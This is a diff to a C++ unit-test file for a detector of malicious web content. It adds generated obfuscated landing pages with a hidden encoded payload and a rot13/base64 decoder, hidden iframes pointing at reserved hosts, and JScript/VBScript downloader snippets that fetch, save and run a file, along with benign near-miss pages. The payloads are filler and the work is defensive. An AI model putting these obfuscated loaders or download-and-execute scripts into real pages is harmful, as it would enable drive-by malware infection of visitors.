@@ -2,6 +2,8 @@
 // payloads do nothing, and the servers are reserved names.
 #include <gtest/gtest.h>
 
+#include <random>
+
 #include "tests/support/fixtures.h"
 
 namespace talmiron::test {
@@ -48,6 +50,81 @@ void expect_flagged(bool flagged, std::initializer_list<sample> samples) {
 
 const std::string made_up_class = "01234567-89ab-cdef-0123-456789abcdef";
 
+// A generated landing page: an encoded payload in an element before the html element, or on a page without one, then
+// hundreds of small functions with junk variables and dead comparisons that each call the next, and the decoder last.
+// The decoder undoes a rot13, puts stand-ins back and decodes base64 by hand; the payload is filler.
+struct landing_page {
+    std::string holder; // input, textarea or div
+    bool has_html;
+    std::string write; // how the decoder hands on its text, which it has in `o`
+};
+
+constexpr std::size_t landing_payload = 12'000;
+constexpr std::size_t landing_functions = 220;
+
+std::string generated_landing_page(const landing_page& shape, unsigned seed) {
+    std::minstd_rand random(seed);
+    const auto pick = [&](std::string_view from) { return from[random() % from.size()]; };
+    const auto name = [&] {
+        std::string made(1, pick("abcdefghijklmnopqrstuvwxyz"));
+        for (int length = 0; length < 5; ++length)
+            made += pick("abcdefghijklmnopqrstuvwxyzABCDEFGHIJKLMNOPQRSTUVWXYZ0123456789");
+        return made;
+    };
+    std::string payload;
+    while (payload.size() < landing_payload)
+        payload += pick("ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789!~");
+
+    const std::string id = name();
+    const std::string read = shape.holder == "div" ? ".innerHTML" : ".value";
+    std::string page = shape.holder == "input" ? "<input type=hidden id=" + id + " value=\"" + payload + "\">"
+                                               : "<" + shape.holder + " id=" + id + " style=\"display:none\">" +
+                                                     payload + "</" + shape.holder + ">";
+    page += shape.has_html ? "\n<html><head><title>Loading</title><style>p{margin:0}</style></head><body><script>"
+                           : "\n<script>";
+
+    std::string next = name();
+    const std::string first = next;
+    for (std::size_t made = 0; made < landing_functions; ++made) {
+        const std::string junk = name();
+        const std::string callee = made + 1 < landing_functions ? name() : "dec";
+        page += "function " + next + "(){var " + junk + "=" + std::to_string(random() % 1000) + ";if(" + junk +
+                "==" + std::to_string(1000 + random() % 1000) + "){" + junk + "=0;}return " + callee + "();}\n";
+        next = callee;
+    }
+    page += "function dec(){var s=document.getElementById('" + id + "')" + read +
+            ";s=s.replace(/[a-zA-Z]/g,function(c){return String.fromCharCode((c<=\"Z\"?90:122)>=(c=c.charCodeAt(0)+13)"
+            "?c:c-26);});s=s.replace(/!/g,\"+\").replace(/~/g,\"/\");"
+            "var k=\"ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/=\",o=\"\",a,b,c,d,i=0;"
+            "while(i<s.length){a=k.indexOf(s.charAt(i++));b=k.indexOf(s.charAt(i++));c=k.indexOf(s.charAt(i++));"
+            "d=k.indexOf(s.charAt(i++));o=o+String.fromCharCode((a<<2)|(b>>4));"
+            "if(c!=64)o=o+String.fromCharCode(((b&15)<<4)|(c>>2));if(d!=64)o=o+String.fromCharCode(((c&3)<<6)|d);}" +
+            shape.write + "}\n" +
+            (shape.write.starts_with("return") ? "document.write(" + first + "());" : first + "();") + "</script>";
+    return shape.has_html ? page + "</body></html>" : page;
+}
+
+std::string rot13_mail_hider() {
+    return site_with("function rot(s){return s.replace(/[a-zA-Z]/g,function(c){return String.fromCharCode("
+                     "(c<=\"Z\"?90:122)>=(c=c.charCodeAt(0)+13)?c:c-26);});}"
+                     "document.write(rot('<n uers=\"znvygb:wbr@rknzcyr.bet\">Jevgr gb hf</n>'));");
+}
+
+// A page that decodes base64 by hand, as libraries do, and writes an escaped tag: all of the decoder but the rot13.
+std::string base64_library_page() {
+    return site_with("var Base64={k:\"ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/=\","
+                     "decode:function(s){var o=\"\",i=0,a,b;s=s.replace(/[^A-Za-z0-9\\+\\/\\=]/g,\"\");"
+                     "while(i<s.length){a=this.k.indexOf(s.charAt(i++));b=this.k.indexOf(s.charAt(i++));"
+                     "o=o+String.fromCharCode((a<<2)|(b>>4));}return o;}};"
+                     "document.write(unescape(\"%3Cb%3E\")+Base64.decode(\"aGk=\"));");
+}
+
+std::string news_page_with_buttons(const std::string& button_server) {
+    return site("<p>The council met on Monday.</p>",
+                "<iframe frameborder=0 scrolling=no src=\"http://" + button_server +
+                    "\" style=\"width: 0px; height: 0px; visibility: hidden;\"></iframe>");
+}
+
 // clang-format off
 TEST(shipped_vocabulary, catches_injected_iframes_and_scripts) {
     expect_flagged(true, {
@@ -56,6 +133,7 @@ TEST(shipped_vocabulary, catches_injected_iframes_and_scripts) {
         {"at the body's start", site(R"(<iframe src="http://192.0.2.7/" style="display: none"></iframe>)")},
         {"at the body's end", site("", "<iframe src='http://bad.example/x' width=100 height=0></iframe>")},
         {"off the screen", site("", "<iframe src=http://bad.example/ style='position:absolute;left:-999px'></iframe>")},
+        {"hidden like a button", news_page_with_buttons("counter.bad.example/in.php")},
         {"in mid-page", site("<br><iframe src=https://bad.example/ width=1 height=1 style=visibility:hidden></iframe>")},
         {"a script's source", site("") + "<script language=javascript charset=utf-8 src=http://bad.example/a.js></script>"},
         {"an escaped server", site("<script src=http://%62%61%64.example/a.js></script>")},
@@ -105,12 +183,38 @@ TEST(shipped_vocabulary, catches_sprays_and_abused_controls) {
     });
 }
 
+TEST(shipped_vocabulary, catches_generated_landing_pages) {
+    const std::string write = "document.write(unescape(o));";
+    const std::string through_a_variable = "var t=unescape(o);document.write(t);";
+    const std::string page = generated_landing_page({"input", true, write}, 1);
+    // The shape of the pages in the wild, which the cases below share.
+    ASSERT_LT(page.find("<html>"), 20'000U);
+    ASSERT_GT(page.find("function dec("), 10'000U);
+    ASSERT_LT(page.find("function dec("), 30'000U);
+    expect_flagged(true, {
+        {"an input before the page", page},
+        {"an input, and no html element", generated_landing_page({"input", false, through_a_variable}, 2)},
+        {"a text area before the page", generated_landing_page({"textarea", true, through_a_variable}, 3)},
+        {"a text area, and no html element", generated_landing_page({"textarea", false, through_a_variable}, 4)},
+        {"a div before the page", generated_landing_page({"div", true, write}, 5)},
+        {"written by the caller", generated_landing_page({"div", false, "return unescape(o);"}, 6)},
+    });
+}
+
 TEST(shipped_vocabulary, catches_downloaders_and_deceptive_links) {
     expect_flagged(true, {
         {"JScript", "var x = new ActiveXObject('MSXML2.XMLHTTP'), s = new ActiveXObject('ADODB.Stream');"
                     "s.Write(x.responseBody); s.SaveToFile(f); new ActiveXObject('WScr' + 'ipt.Shell').Run(f);", js},
         {"VBScript", "Set s = CreateObject(\"ADO\" & \"DB.Stream\")\ns.Write x.responseBody\ns.SaveToFile f\n"
                      "CreateObject(\"Shell.Application\").ShellExecute f", vbs},
+        {"VBScript names in codes", "Set h = CreateObject(Chr(77)&Chr(83)&Chr(88)&Chr(77)&Chr(76)&Chr(50))\n"
+                                    "h.Open \"GET\", u, False\nh.Send\nIf h.Status = 200 Then WScript.Sleep 10", vbs},
+        {"JScript names in codes", "var u=['http://a.example/1','http://b.test/2'];for(var i=0;i<u.length;i++){"
+                                   "try{var h=new ActiveXObject(String.fromCharCode(77,83,88,77,76,50));"
+                                   "h.open('GET',u[i],false);h.send();}catch(e){}}", js},
+        {"names in a list", "var n=['WScript.Shell','ADODB.Stream'],x,s;function o(i){return new ActiveXObject(n[i]);}"
+                            "try{s=o(1);s['open']();s['write'](x['responseBody']);s['saveToFile'](f,2);"
+                            "o(0)['Run'](f);}catch(e){}", js},
         {"a user name", site("<a href='http://www.example.com@192.0.2.7/login'>www.example.com</a>")},
         {"a control byte", site("<a href='http://www.example.com%01@bad.example/'>www.example.com</a>")},
     });
@@ -142,6 +246,16 @@ TEST(shipped_vocabulary, leaves_near_misses_alone) {
         {"an admin script", "Set sh = CreateObject(\"WScript.Shell\")\nsh.Run \"notepad.exe\"", vbs},
         {"a PDF form", R"(var f = this.getField("total"); AFNumber_Format(2, 0, 0, 0, "", true); event.value = f;)", pdf},
         {"a log-in link", site("<a href='ftp://guest@files.example.com/'>files</a>")},
+        {"a rot13 e-mail hider", rot13_mail_hider()},
+        {"a base64 decoder", base64_library_page()},
+        {"a request with a fallback", "var x;try{x=new ActiveXObject('Msxml2.XMLHTTP');}catch(e){"
+                                      "x=new ActiveXObject('Microsoft.XMLHTTP');}x.open('GET','/news.json',true);", js},
+        {"a greeting in codes", site_with("alert(String.fromCharCode(72, 105));")},
+        {"a follow button", news_page_with_buttons("platform.twitter.com/widgets/follow_button.html?screen_name=x")},
+        {"a like button", news_page_with_buttons("www.facebook.com/plugins/like.php?href=news.example")},
+        {"a share button", news_page_with_buttons("s7.addthis.com/static/sh.html")},
+        {"a video", news_page_with_buttons("www.youtube.com/embed/abc")},
+        {"an ad", news_page_with_buttons("ib.adnxs.com/tt?id=1")},
     });
 }
 // clang-format on
